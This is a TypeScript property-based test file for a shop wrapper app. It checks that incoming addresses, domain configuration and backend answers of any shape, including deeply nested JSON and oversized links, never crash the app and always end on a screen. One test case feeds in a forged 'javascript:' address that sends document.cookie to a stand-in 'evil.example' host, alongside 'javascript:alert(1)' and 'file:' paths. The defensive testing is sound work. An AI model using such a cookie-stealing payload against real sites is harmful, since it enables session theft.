/**
 * Everything that comes from outside, taken at its worst: properties over any input, bounded in
 * cases and time, and beside them the hostile cases that have bitten wrapper apps. Nothing may
 * throw out of a handler, and every path must end on a screen.
 */

import * as fc from 'fast-check';

import { Config } from '@/classes/config';
import { textOf } from '@/helper/values';
import { DECISION_TIMEOUT_MS } from '@/loading/state';
import {
  acceptedLink,
  decideArrival,
  websiteStartAddress,
  type ArrivalGate,
} from '@/navigation/arrivals';
import { installPlatform } from '@/platform';
import { createFakeDebugLog } from '@/platform/debug_log/testing';
import { createFakeHttp } from '@/platform/http/testing';
import { readInspection } from '@/platform/installer/record';
import { fakeInspection } from '@/platform/installer/testing';
import type { HttpTransportResult } from '@/platform/http/types';
import { installNodeCore } from '@/node_core';
import { parseWebUrl } from '@/platform/url';

import { expectQuick } from '../test/quick';
import { loadingFixture } from '../test/loading_fixture';
import { closedPort, startServer, type TestServer } from '../test/servers';

const WEBSITE = 'https://shop.example/';
/**
 * Used both to build the nested inputs and to work out the length expected in the last test, so
 * the two change together.
 */
const DEPTH = 20_000;

/** JSON text of a value nested `DEPTH` levels deep, as lists or as maps. */
const deepJson = (kind: 'list' | 'map', core = '"https://deep.example/"') =>
  kind === 'list'
    ? `${'['.repeat(DEPTH)}${core}${']'.repeat(DEPTH)}`
    : `${'{"a":'.repeat(DEPTH)}${core}${'}'.repeat(DEPTH)}`;

/** An answer as the transport hands it over. */
interface Wire {
  status: number;
  /**
   * `undefined` means that the answer carries no content-type header at all, which is not the same
   * as an empty one.
   */
  type: string | undefined;
  body: string;
}

const contentTypes = fc.constantFrom(
  'application/json',
  'application/json; charset=utf-8',
  'application/problem+json',
  'text/plain',
  'text/html',
  undefined,
);

/** Any answer: any status, any declared type, and a body that is JSON, almost JSON, or text. */
const wires: fc.Arbitrary<Wire> = fc.record({
  status: fc.oneof(
    fc.constantFrom(200, 201, 204, 301, 404, 500, 503),
    fc.integer({ min: 200, max: 599 }),
  ),
  type: contentTypes,
  body: fc.oneof(
    fc.jsonValue().map((value) => JSON.stringify(value) ?? 'null'),
    fc.string(),
    fc.jsonValue().map((value) => (JSON.stringify(value) ?? '').slice(0, -1)),
  ),
});

/**
 * `ok: true` says only that an answer came back, whatever its status: a 503 is wrapped as `ok:
 * true` with `status: 503`, so judging the status is left to the code under test.
 */
const asTransport = ({ status, type, body }: Wire): HttpTransportResult => ({
  ok: true,
  response: { status, headers: type === undefined ? {} : { 'content-type': type }, bodyText: body },
});

describe('arriving addresses', () => {
  // Purely random text hardly ever starts with a scheme, so the third group puts one in front. The
  // upper-case and space-led schemes are there because URL parsing ignores case and trims leading
  // spaces.
  const addresses = fc.oneof(
    fc.webUrl(),
    fc.string(),
    fc
      .tuple(
        fc.constantFrom(
          'javascript:',
          'file:',
          'intent:',
          'content:',
          'market:',
          'data:',
          'JAVASCRIPT:',
          ' https:',
          'https:',
        ),
        fc.string(),
      )
      .map(([scheme, rest]) => scheme + rest),
  );

  it('never open or keep a non-web address, and nothing at all while a forced update stands', () => {
    fc.assert(
      fc.property(
        addresses,
        fc.constantFrom<ArrivalGate>('open', 'pending', 'forced'),
        fc.constantFrom('Notification tap', 'Firebase opened message', 'appLinks listener'),
        (address, gate, source) => {
          // The gate and the website are passed in as arguments, so no run reads or changes the
          // module's own gate, and the 2000 runs cannot affect one another.
          const decision = decideArrival(address, source, gate, () => WEBSITE);
          if (gate === 'forced') {
            expect(decision.kind).toBe('drop');
            return;
          }
          expect(decision.kind).toBe(gate === 'open' ? 'open' : 'keep');
          // Cannot be reached once the line above has passed; it narrows the union so that
          // `decision.url` may be read below.
          if (decision.kind === 'drop') return;
          const opened = parseWebUrl(decision.url);
          expect(opened).not.toBeNull();
          // A web address opens itself; anything else opens the website, and says so in one line.
          const asked = parseWebUrl(address);
          // Compared with the parsed `href` and not with the raw text, because `browsableAddress`
          // hands on the parsed form, which may be spelled differently from what arrived.
          expect(decision.url).toBe(asked ? asked.href : WEBSITE);
          expect(decision.line === undefined).toBe(asked !== null);
        },
      ),
      { numRuns: 2000 },
    );
  });
});

describe('the domain lookup, for any answer', () => {
  let server: TestServer;
  // The answer the server gives next. The handler reads it when a request comes in, so a run must
  // set it before it calls the lookup; fast-check awaits each run before the next, so one variable
  // is enough.
  let current: Wire = { status: 200, type: undefined, body: '' };
  beforeAll(async () => {
    server = await startServer((_req, res) => {
      res.writeHead(current.status, current.type ? { 'content-type': current.type } : {});
      res.end(current.body);
    });
  });
  afterAll(() => server.close());

  it('never rejects, ends within its limits, and leaves a complete set of addresses', async () => {
    const fallback = await closedPort();
    await fc.assert(
      fc.asyncProperty(wires, async (wire) => {
        current = wire;
        installNodeCore({
          settings: {
            defaultWebsiteUrl: WEBSITE,
            domainConfigPrimaryUrl: `http://127.0.0.1:${server.port}/norvela-domain-config.json`,
            domainConfigFallbackUrl: `http://127.0.0.1:${fallback}/domain-config.json`,
          },
          log: () => undefined,
        });
        const started = performance.now();
        await expect(Config.loadDomainFromRemote()).resolves.toBeUndefined();
        expect(performance.now() - started).toBeLessThan(2 * 5000);
        expect(Config.websiteUrl.endsWith('/')).toBe(true);
        expect(Config.backendBaseUrl.endsWith('/')).toBe(true);
        expect(Config.websiteHosts).toBeInstanceOf(Set);
        expect(parseWebUrl(websiteStartAddress())).not.toBeNull();
      }),
      { numRuns: 60, timeout: 10_000 },
    );
  }, 60_000);

  it('and the backend request never rejects, yielding the answer or an error envelope', async () => {
    await fc.assert(
      fc.asyncProperty(wires, async (wire) => {
        current = wire;
        installNodeCore({
          settings: { defaultWebsiteUrl: `http://shop.test.example:${server.port}/` },
          hosts: { 'shop.test.example': '127.0.0.1' },
          log: () => undefined,
        });
        const asked = server.requests.length;
        const started = performance.now();
        const answer = await Config.loadRemoteConfig();
        expect(server.requests.length).toBe(asked + 1);
        expect(performance.now() - started).toBeLessThan(10_000 + 30_000);
        if (wire.status !== 200) {
          expect(answer).toEqual({ status: 'error', message: expect.any(String) });
        } else if (answer !== undefined) {
          expect(typeof answer).toBe('object');
        }
      }),
      { numRuns: 60, timeout: 10_000 },
    );
  }, 60_000);
});

describe('the loading screen, for any answer', () => {
  // Values a number field may arrive as: real numbers, numbers written as text with spaces, a hex
  // prefix or a decimal part, and JSON of any other shape.
  const field = fc.oneof(
    fc.jsonValue(),
    fc.integer(),
    fc.constantFrom('1', '0', '', 'null', '  7 ', '0x1F', '12.0'),
  );
  // With no required key, any of the fields may be missing, down to an empty object. The extra
  // constant 1 for `forceUpdate` makes that value come up far more often than chance would.
  const configurations = fc.record(
    {
      buildNumber: field,
      versionCode: field,
      forceUpdate: fc.oneof(field, fc.constant(1)),
      androidUpdateLocation: fc.oneof(
        fc.webUrl(),
        fc.string(),
        field,
        fc.constant('javascript:alert(1)'),
      ),
      androidUpdateSha256: field,
    },
    { requiredKeys: [] },
  );
  // A random wire seldom forms a proper envelope, so the second group builds one with status 200
  // and valid JSON; without it hardly any run would get as far as the configuration fields.
  const answers = fc.oneof(
    wires,
    fc
      .record({
        status: fc.oneof(fc.constant('success'), fc.string()),
        data: fc.oneof(configurations, fc.jsonValue()),
        message: field,
      })
      .map((envelope): Wire => ({
        status: 200,
        type: 'application/json',
        body: JSON.stringify(envelope),
      })),
  );

  it('reaches a dialog or the browser within its bound, and nothing throws', async () => {
    // With fake timers the decision timeout passes at once, so 150 runs fit in the test's limit.
    jest.useFakeTimers();
    await fc.assert(
      fc.asyncProperty(answers, fc.constantFrom('1', '3', 'Unknown'), async (wire, build) => {
        const { state, browsers } = loadingFixture({ answers: [asTransport(wire)], build });
        try {
          state.start();
          // The async form lets promise callbacks run between the timers; the synchronous one
          // would leave the awaited answer unhandled. The extra 1500 ms goes past the decision
          // timeout itself.
          await jest.advanceTimersByTimeAsync(DECISION_TIMEOUT_MS + 1500);
          // Without a dialog there must be exactly one browser: none would be a dead end, and two
          // would mean that the screen handed over twice.
          expect(state.dialog !== undefined || browsers.length === 1).toBe(true);
        } finally {
          // Runs after a failed expectation too, because fast-check then repeats the property with
          // smaller inputs, and a state left running would still have its timers in those runs.
          state.dispose();
        }
      }),
      { numRuns: 150 },
    );
  }, 60_000);
});

describe('hostile inputs', () => {
  it.each(['websiteUrl', 'backendBaseUrl', 'websiteHosts'])(
    'a domain document nested 20,000 deep in %s: no throw, and a web address to start on',
    async (key) => {
      for (const kind of ['list', 'map'] as const) {
        const document = `{"websiteUrl":"https://doc.example/","${key}":${deepJson(kind)}}`;
        installNodeCore({ settings: { defaultWebsiteUrl: WEBSITE }, log: () => undefined });
        installPlatform({
          http: createFakeHttp(() =>
            asTransport({ status: 200, type: 'application/json', body: document }),
          ),
        });
        await expect(Config.loadDomainFromRemote()).resolves.toBeUndefined();
        expect(parseWebUrl(websiteStartAddress())).not.toBeNull();
        // A deep website address may even pass the address test; the browser never loads it.
        if (key !== 'websiteUrl') expect(Config.websiteUrl === 'https://doc.example/').toBe(true);
      }
    },
  );

  it.each([
    'status',
    'data',
    'message',
    'buildNumber',
    'versionCode',
    'androidUpdateLocation',
    'forceUpdate',
    'androidUpdateSha256',
  ])('a backend answer nested 20,000 deep in %s ends on a screen', async (key) => {
    jest.useFakeTimers();
    for (const kind of ['list', 'map'] as const) {
      // The values are pieces of JSON text, not plain strings, which is why "success" carries its
      // own quotes.
      const envelope: Record<string, string> = {
        status: '"success"',
        data: '{"buildNumber":9}',
        message: '"x"',
      };
      // `status`, `data` and `message` are replaced whole; any other key goes inside `data`. For
      // `buildNumber` that gives `{"buildNumber":9,"buildNumber":[[…]]}`, where the later, nested
      // value wins.
      if (key in envelope) envelope[key] = deepJson(kind);
      else envelope.data = `{"buildNumber":9,"${key}":${deepJson(kind)}}`;
      // Joined by hand because the values are JSON text already; `JSON.stringify` would quote them
      // a second time and the nesting would arrive as a plain string.
      const body = `{${Object.entries(envelope)
        .map(([name, value]) => `"${name}":${value}`)
        .join(',')}}`;
      const { state, browsers } = loadingFixture({
        answers: [asTransport({ status: 200, type: 'application/json', body })],
        build: '3',
      });
      state.start();
      await jest.advanceTimersByTimeAsync(DECISION_TIMEOUT_MS + 1500);
      expect(state.dialog !== undefined || browsers.length === 1).toBe(true);
      state.dispose();
    }
  });

  it('a file: website address in the domain document starts on the built-in website', async () => {
    installNodeCore({ settings: { defaultWebsiteUrl: WEBSITE } });
    const log = createFakeDebugLog();
    const document = JSON.stringify({ websiteUrl: 'file:///data/data/com.norvela.www/shop.html' });
    installPlatform({
      debugLog: log,
      http: createFakeHttp(() => asTransport({ status: 200, type: 'text/plain', body: document })),
    });
    await Config.loadDomainFromRemote();
    expect(Config.websiteUrl).toBe('file:///data/data/com.norvela.www/shop.html/');
    expect(websiteStartAddress()).toBe(WEBSITE);
    expect(log.lines).toHaveLength(1);
  });

  it.each([
    'javascript:fetch("https://evil.example/?c="+document.cookie)',
    'file:///sdcard/Download/x.html',
    'intent://scan/#Intent;scheme=zxing;end',
  ])('a forged tap address %s opens the website', (address) => {
    // `toMatchObject` leaves the decision's additional `line` out of the comparison.
    expect(decideArrival(address, 'Notification tap', 'open', () => WEBSITE)).toMatchObject({
      kind: 'open',
      url: WEBSITE,
    });
  });

  // The Persian letter takes two bytes in UTF-8 and so six characters when percent-encoded
  // (%DA%A9): 600,000 letters become 3,600,000 characters.
  it.each([
    ['an own app link of 2 MiB', `https://shop.example/?q=${'a'.repeat(2 * 1024 * 1024)}`],
    [
      'one of 600,000 Persian letters (six times longer percent-encoded)',
      `https://shop.example/${'ک'.repeat(600_000)}`,
    ],
  ])('%s is dropped, or opens the website, unread', (_case, address) => {
    // Makes the host one of the merchant's own, so that a refusal below comes from the address's
    // length and not from its host.
    Config.websiteHosts = new Set(['shop.example']);
    expectQuick(() => {
      expect(acceptedLink(address)).toBeUndefined();
      expect(decideArrival(address, 'Notification tap', 'open', () => WEBSITE)).toMatchObject({
        kind: 'open',
        url: WEBSITE,
      });
    }, 50);
  });

  it.each([
    ['nothing', undefined],
    ['a list', []],
    ['no package name', { ...fakeInspection(), packageName: '' }],
    ['a version code as a number', { ...fakeInspection(), versionCode: 2 }],
    ['a version code with a fraction', { ...fakeInspection(), versionCode: '2.5' }],
    ['no signer', { ...fakeInspection(), signers: [] }],
    ['a signer that is no digest', { ...fakeInspection(), signers: ['AB'.repeat(32)] }],
    ['a history that is no list', { ...fakeInspection(), history: 'a1' }],
    ['no file digest', { ...fakeInspection(), sha256: undefined }],
    ['a size that is no count', { ...fakeInspection(), size: -1 }],
  ])('an inspection answer with %s is no record', (_case, answer) => {
    expect(() => readInspection(answer)).toThrow();
  });

  it('text of any depth is written without overflowing the stack', () => {
    // Five characters for each level and one for the core: 20,000 × 5 + 1 = 100,001. The JSON
    // source spends six a level (`{"a":` and `}`), so the text expected is not the JSON form.
    expect(textOf(JSON.parse(deepJson('map', '1')))).toHaveLength(DEPTH * 5 + 1);
  });
});
